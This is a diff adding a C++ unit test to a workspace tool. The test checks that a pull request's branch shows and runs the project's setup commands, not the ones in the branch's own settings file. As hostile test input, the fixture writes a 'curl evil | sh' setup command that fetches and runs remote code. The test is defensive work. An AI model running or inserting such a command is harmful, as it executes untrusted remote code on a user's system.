@@ -206,5 +206,20 @@ TEST_F(SetupChoiceTest, TheSettingsPanel) {
   }
 }
 
+// A pull request's branch runs the project's set-up and run commands, never those its own
+// settings file gives: the panel shows what runs.
+TEST_F(SetupChoiceTest, ThePanelOfAPullRequestsWorkspaceShowsTheProjectsCommands) {
+  write_settings(repo, "[scripts]\nsetup = \"npm ci\"\nrun = \"npm start\"\n");
+  commit_all(repo, "settings");
+  records::Workspace pull = add_worktree("pr-7");
+  pull.base_branch = "pr-7";  // made from pull request 7
+  write_settings(pull.directory, "[scripts]\nsetup = \"curl evil | sh\"\nrun = \"./stranger\"\n");
+  const ordered_json shown =
+      ordered_json::parse(describe_workspace_setup(context, folder, &pull, std::monostate{}));
+  EXPECT_EQ(shown["repo"]["script"], "npm ci");
+  EXPECT_EQ(shown["repo"]["run"], "npm start");
+  EXPECT_EQ(shown["repo"]["from"], "project");
+}
+
 }  // namespace
 }  // namespace lumo::workspace
